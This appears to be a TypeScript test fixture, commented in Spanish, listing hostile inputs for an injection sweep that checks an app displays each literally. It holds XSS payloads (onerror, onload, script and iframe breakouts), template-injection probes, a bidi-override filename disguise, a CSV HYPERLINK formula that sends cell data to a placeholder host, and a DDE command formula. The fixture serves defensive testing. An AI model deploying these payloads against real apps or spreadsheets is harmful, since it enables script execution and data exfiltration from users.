// Textos hostiles para el barrido de inyección: marcado y código que, si la app los pusiera como
// marcado, correrían (y levantarían la bandera `__pwn` o abrirían una alerta), y textos que rompen
// el dibujo o el CSV sin correr nada. Cada uno debe verse tal cual donde se muestre.

/** La bandera global que cualquier carga que llegue a correr deja puesta. */
export const BANDERA = '__pwn';

const CORRE = `window.${BANDERA}=1;alert(1)`;

export interface Carga {
  nombre: string;
  texto: string;
}

export const CARGAS: readonly Carga[] = [
  { nombre: 'img-onerror', texto: `<img src=x onerror="${CORRE}">` },
  { nombre: 'cierra-atributo-script', texto: `"><script>${CORRE}</script>` },
  { nombre: 'cierra-textarea-svg', texto: `</textarea></title><svg onload="${CORRE}">` },
  { nombre: 'url-javascript', texto: `javascript:${CORRE}//` },
  {
    nombre: 'comillas-en-atributo',
    texto: `' autofocus onfocus='${CORRE}' x='" autofocus onfocus="${CORRE}" x="`,
  },
  // biome-ignore lint/suspicious/noTemplateCurlyInString: es el texto hostil, no una plantilla.
  { nombre: 'plantillas', texto: '{{7*7}} ${7*7} <%= 7*7 %> #{7*7}' },
  { nombre: 'ya-escapado', texto: '&lt;b&gt;negrita&lt;/b&gt; &amp;amp; &#39;x&#39; &quot;' },
  {
    nombre: 'estilo-e-iframe',
    texto: `<style>*{display:none!important}</style><iframe srcdoc="<script>parent.${BANDERA}=1</script>"></iframe>`,
  },
  { nombre: 'larga-sin-espacios', texto: 'MW'.repeat(160) },
  // Sin su cierre (U+202C): lo que siga en el mismo párrafo se vería al revés si no se aísla.
  { nombre: 'derecha-a-izquierda', texto: 'Factura \u202Efdp.exe \u2067שלום\u2069' },
  { nombre: 'formula-csv', texto: '=HYPERLINK("https://ejemplo.invalid/?d="&A1;"clic")' },
  { nombre: 'formula-dde', texto: "@SUM(1+1)*cmd|' /C calc'!A0" },
  { nombre: 'rompe-csv', texto: 'a";"b\n"c";d\r\ne' },
];

/** Lo que una hoja de cálculo tomaría por fórmula al comienzo de una celda. */
export const COMIENZO_DE_FORMULA = /^[=+\-@\t\r]/;
